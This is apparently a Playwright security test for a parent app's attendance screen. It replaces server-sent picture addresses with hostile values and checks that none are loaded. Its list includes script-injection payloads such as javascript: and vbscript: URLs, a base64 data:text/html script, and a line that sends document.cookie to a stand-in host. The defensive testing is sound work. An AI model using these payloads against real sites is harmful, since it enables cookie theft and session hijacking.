import type { Page } from '@playwright/test';
import { expect, test } from '../fixtures';
import { settled } from '../route/layers';
import { tapOn } from '../touch';
import { attendancePage, picturesPage, signInOnApp } from './attendance';

const MONTH_CALL = '/api/Teacher/GetStudentAttendanceForParent';

/** What a hostile or broken server could send as a picture address. */
const HOSTILE = [
  'javascript:alert(document.domain)',
  ' JaVaScRiPt:fetch("//x.example/"+document.cookie)',
  'http://pictures.example.net/a.jpg',
  'file:///sdcard/DCIM/a.jpg',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'vbscript:msgbox(1)',
];

interface Day {
  AttendenceImageURL: string | null;
  AttendenceImageURLGetHome: string | null;
}

/**
 * The stand-in's month answers with every picture address replaced by a hostile one, but for the
 * month's first day with pictures, which keeps the stand-in's own.
 */
async function hostilePictures(page: Page): Promise<void> {
  await page.route(`**${MONTH_CALL}`, async (route) => {
    const response = await route.fetch();
    const body = (await response.json()) as { Data: string };
    const month = JSON.parse(body.Data) as { lstDataFull: Array<{ lstData: Day[] }> };
    let kept = false;
    month.lstDataFull
      .flatMap((week) => week.lstData)
      .forEach((day, n) => {
        if (!kept && day.AttendenceImageURL) {
          kept = true;
          return;
        }
        day.AttendenceImageURL = HOSTILE[n % HOSTILE.length];
        day.AttendenceImageURLGetHome = HOSTILE[(n + 1) % HOSTILE.length];
      });
    await route.fulfill({ response, json: { ...body, Data: JSON.stringify(month) } });
  });
}

/** A picture address the page may load: https:, blob:, an inline picture, or the app's own origin. */
function allowed(address: string, origin: string): boolean {
  if (/^(https:|blob:|data:image\/)/i.test(address)) return true;
  return address.startsWith(`${origin}/`);
}

type SourcesWindow = Window & { __imgSources: string[] };

/**
 * Records every address a picture element is given, when it is put in the page or its address
 * changes: a picture that fails is taken away at once, so the page at the end would not tell.
 */
async function recordPictureSources(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const w = window as unknown as SourcesWindow;
    w.__imgSources = [];
    const seen = (node: Node) => {
      if (node instanceof HTMLImageElement && node.hasAttribute('src')) w.__imgSources.push(node.getAttribute('src') ?? '');
      if (node instanceof Element) node.querySelectorAll('img[src]').forEach((img) => w.__imgSources.push(img.getAttribute('src') ?? ''));
    };
    new MutationObserver((changes) => {
      for (const change of changes) {
        if (change.type === 'attributes') seen(change.target);
        else change.addedNodes.forEach(seen);
      }
    }).observe(document, { subtree: true, childList: true, attributes: true, attributeFilter: ['src'] });
  });
}

const pictureSources = (page: Page) => page.evaluate(() => (window as unknown as SourcesWindow).__imgSources);

test('the attendance screen loads no picture address the server sends unless it is a picture address', async ({ page, baseURL, consoleErrors }) => {
  const origin = new URL(baseURL!).origin;
  const requested: string[] = [];
  page.on('request', (request) => {
    if (request.resourceType() === 'image') requested.push(request.url());
  });
  await hostilePictures(page);
  await recordPictureSources(page);
  await signInOnApp(page);
  const frame = page.locator('[data-route="/mainTabBar"]');
  await settled(frame);
  await tapOn(page, frame.locator('[data-tab="0"]').getByRole('button', { name: /^Điểm danh/ }));
  // Last month is complete, whatever day today is.
  await tapOn(page, attendancePage(page).getByRole('button', { name: 'Tháng trước' }));
  const entries = attendancePage(page).locator('.timeline__entry');
  await expect(entries.nth(5)).toBeVisible();

  // The day that kept the stand-in's pictures shows them; no other picture is drawn.
  const pictures = attendancePage(page).locator('img.timeline__photo');
  await expect(pictures.first()).toHaveJSProperty('complete', true);
  expect(await pictures.count()).toBeLessThanOrEqual(2);
  expect((await pictureSources(page)).filter((src) => !allowed(src, origin))).toEqual([]);

  // A day with hostile addresses: its places stay empty, and its pictures page and the viewer load none.
  const hostile = entries.filter({ hasNot: page.locator('img') }).filter({ has: page.locator('.timeline__photo') }).first();
  await hostile.scrollIntoViewIfNeeded();
  await tapOn(page, hostile.getByRole('button', { name: 'Xem ảnh điểm danh' }));
  await expect(picturesPage(page).getByRole('heading', { name: 'Hình ảnh của bé' })).toBeVisible();
  await settled(picturesPage(page));
  await expect(picturesPage(page).locator('img')).toHaveCount(0);
  await tapOn(page, picturesPage(page).getByRole('button', { name: 'Ảnh lúc đến lớp' }));
  const viewer = page.locator('[data-route="/showImage"]');
  await expect(viewer.locator('.show-image__counter')).toHaveText('1 of 2');
  await expect(viewer.locator('.pswp__item').first()).toBeAttached();

  expect((await pictureSources(page)).filter((src) => !allowed(src, origin))).toEqual([]);
  expect(requested.filter((url) => !allowed(url, origin))).toEqual([]);
  expect(consoleErrors).toEqual([]);
});
